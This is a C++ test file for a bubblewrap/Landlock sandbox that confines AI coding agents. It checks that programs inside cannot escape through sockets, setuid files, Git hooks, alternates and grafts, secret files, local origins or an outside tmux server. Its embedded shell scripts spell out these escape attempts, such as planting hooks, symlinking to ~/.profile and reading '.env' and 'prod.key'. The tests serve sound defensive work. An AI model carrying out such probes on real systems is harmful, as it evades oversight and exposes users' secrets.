TEST(WallUnderBubblewrap, NoServerStartedAfterTheProgramIsReached) {
  REQUIRE_BWRAP();
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    SCOPED_TRACE(
        fmt::format("{}, {}", run.who, landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
    WallHome at;
    const fs::path srv = at.root / "srv";
    fs::create_directories(srv);
    ::chmod(srv.c_str(), 0777);
    const fs::path ready = at.workspace / "ready";
    const fs::path go = at.workspace / "go";
    for (const fs::path& fifo : {ready, go}) {
      ASSERT_EQ(::mkfifo(fifo.c_str(), 0666), 0);
      ::chmod(fifo.c_str(), 0666);
    }
    std::optional<test_support::Listener> again = test_support::Listener::at(srv / "again.sock");
    ASSERT_TRUE(again->listening());
    quorb_boundary::wall::Scene scene = at.scene();
    scene.temporary = {};
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    reach.readable = {fs::path(test_support::reach_probe_program).parent_path()};
    supervise::Ended ended;
    std::thread agent([&] {
      ended = walled_in(at, run, scene, at.system(landlock), reach, "/bin/sh",
                        {"-c", "echo ready > \"$1\"; read -r go < \"$2\"; \"$3\" \"late=unix:$4\" \"again=unix:$5\"",
                         "probe", ready.string(), go.string(), test_support::reach_probe_program,
                         (srv / "late.sock").string(), (srv / "again.sock").string()});
    });
    std::string line;
    {
      std::ifstream started(ready);
      std::getline(started, line);
    }
    // Now that the program runs: a new server, and the old one's path bound again.
    auto late = test_support::Listener::at(srv / "late.sock");
    again.reset();
    fs::remove(srv / "again.sock");
    auto rebound = test_support::Listener::at(srv / "again.sock");
    ASSERT_TRUE(late.listening() && rebound.listening());
    { std::ofstream(go) << "go\n"; }
    agent.join();
    EXPECT_EQ(line, "ready");
    EXPECT_EQ(ended.out.text, "late=refused\nagain=refused\n") << ended.err.text;
    EXPECT_FALSE(late.reached());
    EXPECT_FALSE(rebound.reached());
  }
}

// No set-id file the program makes leaves the wall, whether by the commands a person
// would use or by each call made directly, as root and as an unprivileged user;
// ordinary modes still change.
TEST(WallUnderBubblewrap, NoSetIdFileLeavesTheWall) {
  REQUIRE_BWRAP();
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    // The run's user's own program, and a set-uid one of its checkout.
    for (const char* name : {"ids", "kept-suid"}) {
      fs::copy_file("/usr/bin/id", at.workspace / name);
      ASSERT_EQ(::lchown((at.workspace / name).c_str(), run.uid, run.uid), 0);
    }
    ASSERT_EQ(::chmod((at.workspace / "kept-suid").c_str(), 04755), 0);
    fs::create_directories(at.workspace / "probe");
    ::chmod((at.workspace / "probe").c_str(), 0777);
    const std::string script = R"(cd "$1"
try() { n=$1; shift; if "$@" >/dev/null 2>&1; then echo "$n=done"; else echo "$n=refused"; fi; }
try suid sh -c 'cp ids ids-suid && chmod 4755 ids-suid'
try install install -m 4755 ids ids-installed
try mkdir mkdir -m 2775 shared
mkdir folder && try setgid chmod g+s folder
try copied cp -p kept-suid copied
try plain chmod 755 ids
try executable sh -c 'cp ids run-me && chmod 644 run-me && chmod +x run-me && ./run-me -u'
"$2" "$1/probe" > /dev/null
)";
    // The probe lies in the build folder, which may lie in the shared /tmp the wall hides.
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    reach.readable = {fs::path(test_support::setid_probe_program).parent_path()};
    const supervise::Ended ended = walled(
        at, run, reach, "/bin/sh", {"-c", script, "probe", at.workspace.string(), test_support::setid_probe_program});
    const std::map<std::string, std::string> expected = {
        {"suid", "refused"},   {"install", "refused"}, {"mkdir", "refused"},  {"setgid", "refused"},
        {"copied", "refused"}, {"plain", "done"},      {"executable", "done"}};
    EXPECT_EQ(boundary_tests::findings(ended.out.text), expected) << ended.err.text;
    std::vector<std::string> set_id;
    for (const auto& entry : fs::recursive_directory_iterator(at.workspace)) {
      struct stat st {};
      if (::lstat(entry.path().c_str(), &st) == 0 && (st.st_mode & (S_ISUID | S_ISGID)) != 0) {
        set_id.push_back(entry.path().lexically_relative(at.workspace).string());
      }
    }
    EXPECT_EQ(set_id, std::vector<std::string>{"kept-suid"});
    EXPECT_TRUE(fs::exists(at.workspace / "probe/plain_chmod"));
  }
}

// Inside the wall the repository's Git folder is the agent's own: it commits, makes
// and deletes branches and tags, points refs where it likes, writes hooks, its
// configuration, alternates, grafts, a shallow file, links and symbolic refs in its
// worktree's Git folder, and finds them again in a later program of the run. None of
// it is the repository's: outside, every file git reads or writes for the person is
// as it was, the repository's objects cannot be changed under their ids, and the
// worktree's `.git` pointer and a checkout's Git folder stay where they are.
TEST(WallUnderBubblewrap, TheAgentsGitIsItsOwnAndTheRepositorysStaysAsItWas) {
  REQUIRE_BWRAP();
  const std::string attempts = R"sh(
try() { n=$1; shift; if "$@" >/dev/null 2>&1; then echo "$n=done"; else echo "$n=refused"; fi; }
g() { git -c user.name=A -c user.email=a@example.com -c safe.directory='*' "$@"; }
common="$(g rev-parse --path-format=absolute --git-common-dir)"
own="$(g rev-parse --path-format=absolute --git-dir)"
readme="$(g rev-parse HEAD:README)"
base="$common/objects/pellumbrix-base/$(echo "$readme" | cut -c1-2)/$(echo "$readme" | cut -c3-)"
try commit sh -c "echo change >> README && git -c user.name=A -c user.email=a@example.com -c safe.directory='*' commit -q -am change"
try branch_deleted sh -c "git -c safe.directory='*' branch gone && git -c safe.directory='*' branch -q -d gone"
try tag g tag v1
try main_moved g update-ref refs/heads/main HEAD
try remote_ref g symbolic-ref refs/remotes/origin/quorb-7 refs/heads/main
try config g config --local core.hooksPath /tmp/hooks
try hook sh -c "mkdir -p '$common/hooks' && echo planted > '$common/hooks/pre-commit'"
head="$(g rev-parse HEAD)"
try alternates sh -c "echo /tmp/objects >> '$common/objects/info/alternates'"
try grafts sh -c "mkdir -p '$common/info' && echo $head > '$common/info/grafts'"
try shallow sh -c "echo $head > '$common/shallow'"
try message_link sh -c "rm -f '$own/COMMIT_EDITMSG' && ln -s '$HOME/.profile' '$own/COMMIT_EDITMSG'"
try orig_head sh -c "echo 'ref: refs/heads/main' > '$own/ORIG_HEAD'"
try object_rewritten sh -c "chmod u+w '$base' && echo x > '$base'"
try object_removed rm -f "$base"
)sh";
  const std::string linked = R"sh(try pointer sh -c "echo 'gitdir: /tmp/elsewhere' > .git"
try commondir sh -c "echo /tmp/elsewhere > '$own/commondir'"
try gitdir sh -c "echo /tmp/elsewhere > '$own/gitdir'"
main="$(dirname "$common")"
try main_ignored cat "$main/.env"
try main_excluded cat "$main/secrets/prod.key"
try main_tracked cat "$main/README"
)sh";
  const std::string checkout = R"sh(try moved mv .git .git-away
)sh";
  const std::string common_answers =
      "commit=done\nbranch_deleted=done\ntag=done\nmain_moved=done\nremote_ref=done\nconfig=done\nhook=done\n"
      "alternates=done\ngrafts=done\nshallow=done\nmessage_link=done\norig_head=done\nobject_rewritten=refused\n"
      "object_removed=refused\n";
  // With this kernel's Landlock, and with a version before its socket rule, where
  // the agent is given only the places it needs of the root.
  std::vector<std::pair<bool, std::optional<int>>> layouts = {{true, std::nullopt}, {false, std::nullopt}};
  for (const std::optional<int>& landlock : boundary_tests::landlock_versions()) {
    if (landlock) layouts.emplace_back(true, landlock);
  }
  for (const WallRun& run : wall_runs()) {
    for (const auto& [is_linked, landlock] : layouts) {
      SCOPED_TRACE(std::string(run.who) + (is_linked ? ", a linked worktree" : ", a checkout") +
                   (landlock ? ", Landlock " + std::to_string(*landlock) : std::string()));
      WallHome at;
      const fs::path main = main_checkout_with_own_files(at);
      const fs::path tree = is_linked ? main / ".quorb/worktrees/t1" : main;
      if (is_linked) boundary_tests::git(main, {"worktree", "add", "-q", "-b", "quorb/t1", tree.string()});
      std::optional<quorb_boundary::source::Guard> guard;
      if (is_linked) {
        auto found = quorb_boundary::source::Guard::for_worktree(tree);
        ASSERT_TRUE(found.has_value() && found->has_value());
        guard = std::move(**found);
      }
      // The repository is the user's, as an agent's repository is.
      for (const auto& entry : fs::recursive_directory_iterator(at.root)) {
        if (!quorb_boundary::boundary::within(entry.path(), at.folder.path())) {
          (void)::lchown(entry.path().c_str(), run.uid, run.uid);
        }
      }
      const auto git = [&main](std::vector<std::string> words) {
        words.insert(words.begin(), {"-c", "safe.directory=*"});
        return boundary_tests::git(main, words);
      };
      const fs::path git_folder = is_linked ? guard->git_folder() : main / ".git";
      const std::string first = git({"rev-parse", "main"});
      const std::string refs = git({"for-each-ref", "--format=%(refname) %(objectname)"});
      const std::string config = test_support::read_text(main / ".git/config");
      const std::string pointer = is_linked ? test_support::read_text(tree / ".git") : std::string();
      const std::string objects = git({"count-objects"});
      const auto text_of = [](const fs::path& path) {
        return fs::exists(fs::symlink_status(path)) ? test_support::read_text(path) : std::string("(none)");
      };
      const std::string orig_head = text_of(git_folder / "ORIG_HEAD");
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      reach.allowed = {{tree, true}};
      reach.workspace = tree;
      const std::string script = "cd '" + tree.string() + "'\n" + attempts + (is_linked ? linked : checkout);
      const quorb_boundary::privacy::System system = at.system(landlock);
      const auto walled = [&](const quorb_boundary::wall::Reach& given, const fs::path& program,
                              const std::vector<std::string>& arguments, const quorb_boundary::source::Guard* with) {
        return walled_in(at, run, at.scene(), system, given, program, arguments, with);
      };
      supervise::Ended ended = walled(reach, "/bin/sh", {"-c", script}, guard ? &*guard : nullptr);
      EXPECT_EQ(ended.out.text, common_answers + (is_linked ? "pointer=refused\ncommondir=refused\ngitdir=refused\n"
                                                              "main_ignored=refused\nmain_excluded=refused\n"
                                                              "main_tracked=refused\n"
                                                            : "moved=refused\n"))
          << ended.err.text;
      // A later program of the run finds the agent's Git as it left it.
      ended = walled(reach, "/bin/sh",
                     {"-c", "cd '" + tree.string() +
                                "' && g() { git -c safe.directory='*' \"$@\"; }; echo \"$(g log -1 --format=%s main) "
                                "$(g tag) $(g config core.hooksPath)\""},
                     guard ? &*guard : nullptr);
      EXPECT_EQ(ended.out.text, "change v1 /tmp/hooks\n") << ended.err.text;
      // Outside, the repository is as it was: its refs, configuration, objects, the
      // files that steer git and the worktree's Git folder.
      EXPECT_EQ(git({"rev-parse", "main"}), first);
      EXPECT_EQ(git({"for-each-ref", "--format=%(refname) %(objectname)"}), refs);
      EXPECT_EQ(test_support::read_text(main / ".git/config"), config);
      EXPECT_EQ(git({"count-objects"}), objects);
      (void)git({"fsck", "--no-progress"});
      for (const fs::path& made : {main / ".git/hooks/pre-commit", main / ".git/objects/info/alternates",
                                   main / ".git/info/grafts", main / ".git/shallow"}) {
        EXPECT_FALSE(fs::exists(fs::symlink_status(made))) << made;
      }
      EXPECT_FALSE(fs::is_symlink(fs::symlink_status(git_folder / "COMMIT_EDITMSG")));
      EXPECT_EQ(text_of(git_folder / "ORIG_HEAD"), orig_head);
      if (is_linked) EXPECT_EQ(test_support::read_text(tree / ".git"), pointer);
      EXPECT_TRUE(fs::is_directory(fs::symlink_status(main / ".git")));
      // The agent's commit and its objects are in its copy alone, for the run to take.
      const fs::path copy = quorb_boundary::wall::own_git(at.folder.path());
      const std::string taken = test_support::read_text(copy / "refs/heads/main").substr(0, 40);
      EXPECT_EQ(boundary_tests::git(copy, {"--git-dir", copy.string(), "cat-file", "-t", taken}), "commit\n");
      EXPECT_FALSE(fs::exists(main / ".git/objects" / taken.substr(0, 2) / taken.substr(2)));
    }
  }
}

// A step on the agent's linked worktree that runs without the source guard (a check,
// the person's hook, the programs git starts on its files) sees no more of the main
// checkout than the agent does: nothing of its work tree (its tracked files, an
// ignored `.env`, a key `.git/info/exclude` keeps out) where the root is given whole
// and the checkout lies beside the shared temporary folders (in `/srv`, say), while
// the step's git reads the repository as before: the hook's, given its Git folders,
// always; the check's where the root shows the repository's Git folder.
TEST(WallUnderBubblewrap, AStepOnALinkedWorktreeSeesNothingOfTheMainCheckoutsWorkTree) {
  REQUIRE_BWRAP();
  const std::string script = R"sh(main="$1"
try() { n=$1; shift; if "$@" >/dev/null 2>&1; then echo "$n=read"; else echo "$n=refused"; fi; }
try main_ignored cat "$main/.env"
try main_excluded cat "$main/secrets/prod.key"
try main_tracked cat "$main/README"
echo "log=$(git -c safe.directory='*' log -1 --format=%s 2>/dev/null)"
)sh";
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    SCOPED_TRACE(std::string(run.who) + (landlock ? ", Landlock " + std::to_string(*landlock) : std::string()));
    WallHome at;
    const fs::path main = main_checkout_with_own_files(at);
    const fs::path tree = at.root / "task";
    boundary_tests::git(main, {"worktree", "add", "-q", "-b", "quorb/t1", tree.string()});
    for (const auto& entry : fs::recursive_directory_iterator(at.root)) {
      if (!quorb_boundary::boundary::within(entry.path(), at.folder.path())) {
        (void)::lchown(entry.path().c_str(), run.uid, run.uid);
      }
    }
    const auto folders = quorb_boundary::wall::checkout_git_folders(tree);
    ASSERT_TRUE(folders.has_value());
    // (Beside the shared temporary folders, as a checkout in /srv or /work is.)
    quorb_boundary::wall::Scene scene = at.scene();
    scene.temporary = {at.root / "tmp", at.root / "var-tmp"};
    quorb_boundary::step::Step check(quorb_boundary::step::Record::none(), {}, {{"PATH", "/usr/bin:/bin"}});
    check.checkout = tree;
    quorb_boundary::step::Step hook = check;
    hook.readable = {folders->own, folders->common};
    const bool whole = !boundary_tests::root_given(landlock);
    for (const auto& [name, step, log] :
         {std::tuple{"a check", &check, whole}, std::tuple{"the person's hook", &hook, true}}) {
      SCOPED_TRACE(name);
      const quorb_boundary::wall::Reach reach = quorb_boundary::step::reach(*step, at.folder.path(), {});
      const supervise::Ended ended = walled_in(
          at, run, scene, at.system(landlock), reach, "/bin/sh",
          {"-c", "cd '" + tree.string() + "' && " + script, "step", main.string()});
      EXPECT_EQ(ended.out.text, std::string("main_ignored=refused\nmain_excluded=refused\nmain_tracked=refused\nlog=") +
                                    (log ? "first" : "") + "\n")
          << ended.err.text;
    }
  }
}

// In a repository that uses git-lfs, the agent's git stores the LFS objects of what
// it stages in the LFS store of its own copy, and reads the repository's from its
// store, read-only: it stages, diffs and commits an LFS file and checks out one of
// the repository's, and none of it is written to the repository's store.
TEST(WallUnderBubblewrap, TheAgentsGitLfsKeepsItsObjectsInItsCopyAndReadsTheRepositorys) {
  REQUIRE_BWRAP();
  if (!fs::exists("/usr/bin/git-lfs")) {
    if (std::getenv("CI") != nullptr) FAIL() << "git-lfs is missing (scripts/setup installs it)";
    GTEST_SKIP() << "git-lfs is missing";
  }
  const std::string script = R"sh(
g() { git -c user.name=A -c user.email=a@example.com -c safe.directory='*' "$@"; }
echo new > data.bin && g add data.bin && g diff --cached --stat | tail -n 1 && g commit -qm change &&
  g checkout -q HEAD~1 -- data.bin && cat data.bin
)sh";
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    const fs::path main = at.root / "repo";
    fs::create_directories(main);
    boundary_tests::git(main, {"init", "-q", "-b", "main"});
    boundary_tests::git(main, {"lfs", "install", "--local"});
    at.dir.write("repo/.gitattributes", "*.bin filter=lfs diff=lfs merge=lfs -text\n");
    at.dir.write("repo/data.bin", "old\n");
    boundary_tests::git(main, {"add", ".gitattributes", "data.bin"});
    boundary_tests::git(main, {"commit", "-q", "-m", "first"});
    const fs::path tree = main / ".quorb/worktrees/t1";
    boundary_tests::git(main, {"worktree", "add", "-q", "-b", "quorb/t1", tree.string()});
    auto found = quorb_boundary::source::Guard::for_worktree(tree);
    ASSERT_TRUE(found.has_value() && found->has_value());
    for (const auto& entry : fs::recursive_directory_iterator(at.root)) {
      if (!quorb_boundary::boundary::within(entry.path(), at.folder.path())) {
        (void)::lchown(entry.path().c_str(), run.uid, run.uid);
      }
    }
    const auto objects = [](const fs::path& store) {
      std::vector<std::string> names;
      std::error_code error;
      if (!fs::is_directory(store, error)) return names;
      for (const auto& entry : fs::recursive_directory_iterator(store)) {
        if (entry.is_regular_file()) names.push_back(entry.path().filename().string());
      }
      std::ranges::sort(names);
      return names;
    };
    const std::vector<std::string> before = objects(main / ".git/lfs/objects");
    ASSERT_EQ(before.size(), 1u);
    quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
    reach.allowed = {{tree, true}};
    reach.workspace = tree;
    const supervise::Ended ended = walled_in(at, run, at.scene(), at.system(std::nullopt), reach, "/bin/sh",
                                             {"-c", "cd '" + tree.string() + "'\n" + script}, &**found);
    EXPECT_EQ(ended.out.text, " 1 file changed, 1 insertion(+), 1 deletion(-)\nold\n") << ended.err.text;
    EXPECT_EQ(objects(main / ".git/lfs/objects"), before) << "the agent wrote in the repository's LFS store";
    const std::vector<std::string> own = objects(quorb_boundary::wall::own_git(at.folder.path()) / "lfs/objects");
    EXPECT_NE(std::ranges::find(own, platform::hex::encode_lower(platform::sha256("new\n"))), own.end())
        << "the agent's object is not in its copy's LFS store";
  }
}

// Why an origin that is no Git repository, or that lies in a private place, is not
// given: the sentence, and what to do.
std::string wall_origin_no_repository(const fs::path& origin) {
  return "the repository's origin " + origin.string() +
         " is not a Git repository, so the run's sandbox cannot give it to the agent: point the remote at one "
         "(`git remote set-url origin PATH`) or remove it (`git remote remove origin`)";
}
std::string wall_origin_in_private_place(const fs::path& origin, const fs::path& place) {
  return "the repository's origin " + origin.string() + " lies in the private place " + place.string() +
         ", which the run's sandbox gives no agent: move the repository out of it and point the remote there (`git "
         "remote set-url origin PATH`), or remove the remote (`git remote remove origin`)";
}

// The repository's origin is given where its URL names a Git folder on this
// computer, as git's fetch finds one; never where it is no repository or lies in a
// private place, and not at all where it is the workspace's own Git folder.
TEST(WallGit, AnOriginIsGivenWhereItIsAGitRepositoryOutsideThePrivatePlaces) {
  WallHome at;
  for (const char* bare : {"repos/origin.git", "repos/named.git", ".ssh/keys.git"}) {
    fs::create_directories(at.home / bare);
    boundary_tests::git(at.home / bare, {"init", "-q", "--bare"});
  }
  fs::create_directories(at.home / "repos/checkout");
  boundary_tests::git(at.home / "repos/checkout", {"init", "-q"});
  fs::create_directories(at.home / "repos/plain");
  // A private place that is a link to a repository of a dotfiles folder.
  fs::create_directories(at.home / "dotfiles/pass");
  boundary_tests::git(at.home / "dotfiles/pass", {"init", "-q"});
  fs::create_symlink(at.home / "dotfiles/pass", at.home / ".password-store");
  boundary_tests::git(at.workspace, {"init", "-q"});
  const auto folders = quorb_boundary::wall::git_folders(at.workspace, nullptr);
  ASSERT_TRUE(folders);
  const std::vector<fs::path> homes = {at.home};
  struct Case {
    fs::path origin;
    std::optional<fs::path> given;  // none: nothing given
    std::string refused = {};       // the sentence, where it is refused
  };
  const std::vector<Case> cases = {
      {at.home / "repos/origin.git", at.home / "repos/origin.git"},
      {at.home / "repos/checkout", at.home / "repos/checkout/.git"},
      {at.home / "repos/named", at.home / "repos/named.git"},
      {at.workspace, std::nullopt},
      {at.home / "repos/plain", std::nullopt, wall_origin_no_repository(at.home / "repos/plain")},
      {at.home / "repos/gone.git", std::nullopt, wall_origin_no_repository(at.home / "repos/gone.git")},
      {at.home / ".ssh/keys.git", std::nullopt,
       wall_origin_in_private_place(at.home / ".ssh/keys.git", at.home / ".ssh")},
      {at.home / "dotfiles/pass", std::nullopt,
       wall_origin_in_private_place(at.home / "dotfiles/pass", at.home / ".password-store")},
  };
  for (const Case& c : cases) {
    const auto place = quorb_boundary::wall::origin_place(c.origin, folders, homes);
    if (!c.refused.empty()) {
      ASSERT_FALSE(place) << c.origin;
      EXPECT_EQ(place.error().kind(), quorb_boundary::boundary::Error::Kind::Setting) << c.origin;
      EXPECT_EQ(place.error().message(), c.refused);
      continue;
    }
    ASSERT_TRUE(place) << c.origin << ": " << place.error().message();
    EXPECT_EQ(*place, c.given) << c.origin;
  }
}

// Inside the wall the agent's fetch, ls-remote and pull of an origin on a local path
// reach it, in the home or elsewhere, and bring its commits into the agent's own
// copy; the origin itself stays read-only, to a push as to a write.
TEST(WallUnderBubblewrap, TheAgentFetchesFromAnOriginOnALocalPathGivenReadOnly) {
  REQUIRE_BWRAP();
  const std::string script = R"sh(cd "$1"
g() { git -c safe.directory='*' -c user.name=A -c user.email=a@example.com "$@"; }
try() { n=$1; shift; if "$@" >/dev/null 2>&1; then echo "$n=done"; else echo "$n=refused"; fi; }
echo "fetched=$(g fetch -q origin 2>&1 && g rev-parse origin/main)"
echo "listed=$(g ls-remote origin refs/heads/main | cut -f1)"
try pulled g pull -q --ff-only origin main
try written sh -c "echo x > '$2/planted'"
try pushed g push -q origin HEAD:refs/heads/agent
)sh";
  for (const WallRun& run : wall_runs()) {
    for (const bool in_home : {true, false}) {
      SCOPED_TRACE(std::string(run.who) + (in_home ? ", an origin in the home" : ", an origin elsewhere"));
      WallHome at;
      const fs::path origin = in_home ? at.home / "repos/origin.git" : at.root / "srv/origin.git";
      fs::create_directories(origin);
      boundary_tests::git(origin, {"init", "-q", "--bare"});
      boundary_tests::git(at.workspace, {"init", "-q", "-b", "main"});
      boundary_tests::git(at.workspace, {"add", "-A"});
      boundary_tests::git(at.workspace, {"commit", "-q", "-m", "first"});
      boundary_tests::git(at.workspace, {"remote", "add", "origin", origin.string()});
      boundary_tests::git(at.workspace, {"push", "-q", "origin", "main"});
      // The origin moves on after the checkout was made.
      const fs::path seed = at.root / "seed";
      boundary_tests::git(at.root, {"clone", "-q", origin.string(), seed.string()});
      at.dir.write("seed/later.txt", "later\n");
      boundary_tests::git(seed, {"add", "-A"});
      boundary_tests::git(seed, {"commit", "-q", "-m", "later"});
      boundary_tests::git(seed, {"push", "-q", "origin", "main"});
      const std::string later = boundary_tests::git(origin, {"rev-parse", "main"});
      for (const auto& entry : fs::recursive_directory_iterator(at.root)) {
        if (!quorb_boundary::boundary::within(entry.path(), at.folder.path())) {
          (void)::lchown(entry.path().c_str(), run.uid, run.uid);
        }
      }
      const auto place = quorb_boundary::wall::origin_place(
          origin, quorb_boundary::wall::git_folders(at.workspace, nullptr), at.scene().homes);
      ASSERT_TRUE(place && *place) << (place ? "none" : place.error().message());
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      reach.sealed.push_back(**place);
      const supervise::Ended ended = walled(at, run, reach, "/bin/sh",
                                            {"-c", script, "origin", at.workspace.string(), origin.string()});
      EXPECT_EQ(ended.out.text,
                "fetched=" + later + "listed=" + later + "pulled=done\nwritten=refused\npushed=refused\n")
          << ended.err.text;
      EXPECT_FALSE(fs::exists(origin / "planted"));
      EXPECT_EQ(boundary_tests::git(origin, {"-c", "safe.directory=*", "for-each-ref", "--format=%(refname)"}),
                "refs/heads/main\n");
      // What the agent fetched is in its own copy, not the repository's.
      EXPECT_EQ(boundary_tests::git(at.workspace, {"-c", "safe.directory=*", "rev-parse", "-q", "--verify",
                                                   "refs/remotes/origin/main"}),
                boundary_tests::git(at.workspace, {"-c", "safe.directory=*", "rev-parse", "HEAD"}));
    }
  }
}

// Whatever the program starts, in a session of its own or apart from it, ends when
// the process that started the wall is killed, before the program ends by itself.
TEST(WallUnderBubblewrap, NothingTheProgramStartsOutlivesTheProcessThatStartedIt) {
  REQUIRE_BWRAP();
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    // The holders' FIFO lies in the workspace, which the program may write.
    const test_support::HoldersEnd holders(at.workspace / "holders");
    ::chmod((at.workspace / "holders").c_str(), 0666);
    auto wrapped = quorb_boundary::wall::wrap_in(at.scene(), "/bin/sh", at.reach(Agent::codex), nullptr, at.system());
    ASSERT_TRUE(wrapped.has_value()) << wrapped.error().message();
    at.give_folder_to(run.uid);
    // The process that starts the wall: a shell that waits for it.
    platform::process::Command command("/bin/sh");
    command.args(std::vector<std::string>{"-c", "\"$@\"; :", "starter"});
    command.args(run.before);
    command.arg(wrapped->program.string());
    command.args(wrapped->leading);
    command.args(std::vector<std::string>{"-c", holders.hold() +
                                                    "/usr/bin/setsid /bin/sleep 600 < /dev/null > /dev/null 2>&1 &\n"
                                                    "/usr/bin/nohup /bin/sleep 600 < /dev/null > /dev/null 2>&1 &\n"
                                                    "echo started\nexec /bin/sleep 600\n"});
    command.env("PATH", "/usr/bin:/bin").standard_output(platform::process::Stdio::Pipe);
    auto starter = platform::process::spawn(command);
    ASSERT_TRUE(starter.has_value());
    std::string said;
    char byte = 0;
    for (pollfd out{starter->stdout_pipe.get(), POLLIN, 0};
         !said.ends_with('\n') && ::poll(&out, 1, 60'000) > 0 && ::read(out.fd, &byte, 1) == 1;) {
      said += byte;
    }
    EXPECT_EQ(said, "started\n");
    ::kill(starter->id(), SIGKILL);
    EXPECT_TRUE(holders.wait()) << "a process of the program outlived the one that started the wall";
    (void)starter->reap();
  }
}

// A tmux server this account runs outside the run would run any command the
// program asks of it, outside the wall: its socket folder is hidden, so the program
// finds no server (and one it starts itself lives inside the wall).
TEST(WallUnderBubblewrap, ATerminalServerOutsideTakesNoCommandFromTheProgram) {
  REQUIRE_BWRAP();
  if (!fs::exists("/usr/bin/tmux")) GTEST_SKIP() << "tmux is not installed";
  WallHome at;
  const fs::path servers = at.home / "servers";
  fs::create_directories(servers);
  const test_support::EnvGuard tmux_folder("TMUX_TMPDIR", servers.c_str());
  const auto tmux = [&](std::vector<std::string> words) {
    platform::process::Command command("/usr/bin/tmux");
    command.args(std::vector<std::string>{"-L", "outside"}).args(words).env("TMUX_TMPDIR", servers.string());
    return boundary_tests::run(std::move(command)).ending.success();
  };
  ASSERT_TRUE(tmux({"new-session", "-d", "/bin/sleep 600"}));
  auto wrapped = quorb_boundary::wall::wrap("/bin/sh", at.reach(Agent::codex), nullptr, at.system());
  ASSERT_TRUE(wrapped.has_value()) << wrapped.error().message();
  platform::process::Command command(wrapped->program);
  command.args(wrapped->leading);
  command.args(std::vector<std::string>{
      "-c", fmt::format("/usr/bin/tmux -L outside run-shell 'echo reached > {}' 2>/dev/null; echo asked=$?",
                        (at.workspace / "reached").string())});
  command.env("PATH", "/usr/bin:/bin").env("TMUX_TMPDIR", servers.string());
  const supervise::Ended inside = boundary_tests::run(std::move(command));
  EXPECT_TRUE(tmux({"kill-server"}));
  EXPECT_NE(inside.out.text, "asked=0\n") << inside.err.text;
  EXPECT_TRUE(inside.out.text.starts_with("asked=")) << inside.err.text;
  EXPECT_FALSE(fs::exists(at.workspace / "reached"));
}

}  // namespace
